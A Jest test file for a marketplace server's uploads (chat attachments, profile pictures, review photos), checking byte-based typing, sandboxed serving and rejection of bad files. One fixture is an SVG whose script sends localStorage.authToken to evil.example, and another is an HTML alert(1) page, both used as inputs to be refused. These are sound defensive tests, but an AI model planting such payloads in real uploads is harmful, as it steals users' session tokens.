/** @jest-environment node */
// Files a user uploads are what their bytes say, kept on disk, and served so that none can run.
import fs from 'node:fs';
import http from 'node:http';

import { buildServer, type SampleServer } from '../app';
import type { User } from '../db';
import { FileStore } from '../storedFiles';
import { BOUNDARY, multipart, type FilePart } from './serverKit';

let server: SampleServer;
let url: string;
beforeEach(async () => {
  server = buildServer();
  url = await server.listen(0);
});
afterEach(() => server.close());


type Answer = { status: number; headers: http.IncomingHttpHeaders; body: Buffer; json(): any };
function call(method: string, path: string, token: string | null, body?: Buffer | string): Promise<Answer> {
  const headers: Record<string, string> = {
    ...(token ? { authorization: `Bearer ${token}` } : {}),
    ...(body === undefined ? {} : { 'content-type': `multipart/form-data; boundary=${BOUNDARY}` }),
  };
  return new Promise((resolve, reject) => {
    const req = http.request(url + path, { method, headers }, (res) => {
      const chunks: Buffer[] = [];
      res.on('data', (chunk: Buffer) => chunks.push(chunk));
      res.on('end', () => {
        const bytes = Buffer.concat(chunks);
        resolve({ status: res.statusCode ?? 0, headers: res.headers, body: bytes, json: () => JSON.parse(bytes.toString()) });
      });
    });
    req.on('error', reject);
    req.end(body);
  });
}

const PNG = fs.readFileSync(require.resolve('../pictures/shoes.png'));
const box = (brand: string) => Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from(`ftyp${brand}`), Buffer.alloc(64, 1)]);
const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?"+localStorage.authToken)</script></svg>');
const buyer = () => server.db.users.find((u) => u.phone === '992900123456') as User;
const shop = () => server.db.shops[0].ownerUserId;
const send = (files: FilePart[], token = server.ctx.issueToken(buyer())) =>
  call('POST', '/admin/chat/sendChat', token, multipart({ from: buyer()._id, to: shop(), message: '', attachmentType: 'image' }, files));
/** The path of a file address in an answer. */
const pathOf = (address: string) => new URL(address).pathname;

describe('a chat file', () => {
  it.each([
    ['a PNG declared */*', PNG, 'image/png', 'image'],
    ['an MP4', box('isom'), 'video/mp4', 'video'],
    ['a MOV', box('qt  '), 'video/quicktime', 'video'],
    ['a 3GP', box('3gp4'), 'video/3gpp', 'video'],
    ['a WebM', Buffer.concat([Buffer.from([0x1a, 0x45, 0xdf, 0xa3]), Buffer.alloc(32, 2)]), 'video/webm', 'video'],
  ])('%s is kept on disk and served with the type of its bytes, sandboxed', async (_name, bytes, type, media) => {
    const answer = await send([['files', 'photo.bin', '*/*', bytes]]);
    expect(answer.status).toBe(200);
    const [attachment] = answer.json().data.attachment;
    expect(attachment.fileType).toBe(type);
    expect(server.db.chat.messages.at(-1)).toEqual(expect.objectContaining({ attachmentType: media }));
    const name = pathOf(attachment.signedUrl).split('/').pop()!;
    expect(fs.readFileSync(server.ctx.files.get(name)!.path).equals(bytes)).toBe(true);
    const served = await call('GET', pathOf(attachment.signedUrl), null);
    expect(served.status).toBe(200);
    expect(served.body.equals(bytes)).toBe(true);
    expect(served.headers).toMatchObject({
      'content-type': type,
      'x-content-type-options': 'nosniff',
      'content-security-policy': 'sandbox',
    });
  });

  it.each([
    ['an SVG with a script, declared as one', SVG, 'image/svg+xml'],
    ['an SVG declared as a PNG', SVG, 'image/png'],
    ['a page declared */*', Buffer.from('<html><script>alert(1)</script></html>'), '*/*'],
    ['an empty file', Buffer.alloc(0), 'image/png'],
  ])('%s gets 400 and nothing is stored', async (_name, bytes, declared) => {
    const answer = await send([['files', 'x.svg', declared, bytes]]);
    expect(answer.status).toBe(400);
    expect(answer.json().message).toBe('Можно отправить только изображение или видео');
    expect(server.db.chat.files.size).toBe(0);
  });

  it('two files in one send get 413, a body cut off in a part 400', async () => {
    const two = await send([['files', 'a.png', '*/*', PNG], ['files', 'b.png', '*/*', PNG]]);
    expect(two.status).toBe(413);
    const cut = `--${BOUNDARY}\r\nContent-Disposition: form-data; name="from"\r\n\r\nx\r\n--${BOUNDARY}\r\nContent-Disposition: form-d`;
    const broken = await call('POST', '/admin/chat/sendChat', server.ctx.issueToken(buyer()), cut);
    expect(broken.status).toBe(400);
    expect(typeof broken.json().message).toBe('string');
    expect(server.db.chat.files.size).toBe(0);
  });

  it('past the user\'s total a send gets 413; another user still sends', async () => {
    server.ctx.files.close();
    server.ctx.files = new FileStore(PNG.length * 2 + 10);
    expect((await send([['files', 'a.png', '*/*', PNG]])).status).toBe(200);
    expect((await send([['files', 'b.png', '*/*', PNG]])).status).toBe(200);
    const third = await send([['files', 'c.png', '*/*', PNG]]);
    expect(third.status).toBe(413);
    expect(third.json().message).toBe('Место для ваших файлов закончилось');
    const other = server.db.users.find((u) => !u.isSupport && u._id !== buyer()._id)!;
    const theirs = await call(
      'POST',
      '/admin/chat/sendChat',
      server.ctx.issueToken(other),
      multipart({ from: other._id, to: shop(), message: '' }, [['files', 'd.png', '*/*', PNG]]),
    );
    expect(theirs.status).toBe(200);
  });
});

describe('a profile picture', () => {
  it('is served with its own type, nosniff and a sandbox', async () => {
    const token = server.ctx.issueToken(buyer());
    const answer = await call('POST', '/app/profile/uploadProfileImage', token, multipart({}, [['profileImage', 'me.png', '*/*', PNG]]));
    expect(answer.status).toBe(200);
    const served = await call('GET', pathOf(answer.json().data.profileImage), null);
    expect(served.headers).toMatchObject({ 'content-type': 'image/png', 'x-content-type-options': 'nosniff', 'content-security-policy': 'sandbox' });
  });
});

describe('review photos', () => {
  /** A delivered, not yet reviewed order of the buyer's with the most lines. */
  const reviewable = () => {
    const orders = server.db.orderArea.orders.filter(
      (o) => o.userId === buyer()._id && o.model !== 'legacy' && o.lines.every((l) => l.progress?.status === 'delivered' && !l.progress.reviewDone),
    );
    return orders.sort((a, b) => b.lines.length - a.lines.length)[0];
  };
  const review = (orderId: string, productIds: string[], photos: FilePart[]) =>
    call(
      'POST',
      '/app/reviews/postReview',
      server.ctx.issueToken(buyer()),
      multipart(
        {
          orderId,
          deliveryRating: '4',
          ...Object.fromEntries(productIds.flatMap((id, i) => [[`reviewData[${i}][productId]`, id], [`reviewData[${i}][rating]`, '5'], [`reviewData[${i}][qualityReview]`, 'Хорошо']])),
        },
        photos,
      ),
    );
  const photo = (productId: string, bytes = PNG): FilePart => ['image', `IMG_1.png/${productId}`, '*/*', bytes];

  it('are kept with the review and shown with the product\'s reviews, served sandboxed', async () => {
    const order = reviewable();
    const [line] = order.lines;
    const answer = await review(order.id, [line.productId], [photo(line.productId), photo(line.productId)]);
    expect(answer.status).toBe(200);
    const details = await call('GET', `/app/products/getProductDetailsV2?productId=${line.productId}`, null);
    const mine = details.json().review.reviews.find((r: { userName: string }) => r.userName === buyer().userName);
    expect(mine.images).toHaveLength(2);
    const served = await call('GET', pathOf(mine.images[0]), null);
    expect(served.body.equals(PNG)).toBe(true);
    expect(served.headers).toMatchObject({ 'content-type': 'image/png', 'x-content-type-options': 'nosniff', 'content-security-policy': 'sandbox' });
  });

  it('five to each of five products go through', async () => {
    const order = reviewable();
    const others = server.db.products.filter((p) => !order.lines.some((l) => l.productId === p._id));
    // five lines, one product each
    while (order.lines.length < 5) {
      const [first] = order.lines;
      order.lines.push({ ...first, _id: `${first._id}${order.lines.length}`, productId: others.pop()!._id, progress: { ...first.progress! } });
    }
    const ids = order.lines.slice(0, 5).map((l) => l.productId);
    const photos = ids.flatMap((id) => Array.from({ length: 5 }, () => photo(id)));
    const answer = await review(order.id, ids, photos);
    expect(answer.status).toBe(200);
    expect(answer.json().data.photos).toHaveLength(25);
  });

  it.each([
    ['an SVG', [SVG], 'Можно приложить только фотографии'],
    ['a sixth photo of one product', Array.from({ length: 6 }, () => PNG), 'Не больше 5 фотографий к товару'],
  ])('%s gets 400 and nothing is kept', async (_name, files, message) => {
    const order = reviewable();
    const id = order.lines[0].productId;
    const answer = await review(order.id, [id], files.map((bytes) => photo(id, bytes)));
    expect(answer.status).toBe(400);
    expect(answer.json().message).toBe(message);
    expect(server.db.orderArea.reviewPhotos.size).toBe(0);
    expect(order.lines[0].progress?.reviewDone).toBe(false);
  });

});

describe('a malformed form', () => {
  const cut = `--${BOUNDARY}\r\nContent-Disposition: form-data; name="orderId"\r\n\r\nx\r\n--${BOUNDARY}\r\nContent-Disposition: form-d`;
  const partless = 'просто текст';
  it.each([
    ['/admin/chat/sendChat'],
    ['/app/orders/requestReturn'],
    ['/app/orders/exchangeOrders'],
    ['/app/reviews/postReview'],
  ])('sent to %s gets 400 with a message, never 500', async (path) => {
    for (const body of [cut, partless]) {
      const answer = await call('POST', path, server.ctx.issueToken(buyer()), body);
      expect(answer.status).toBe(400);
      expect(typeof answer.json().message).toBe('string');
    }
  });
});
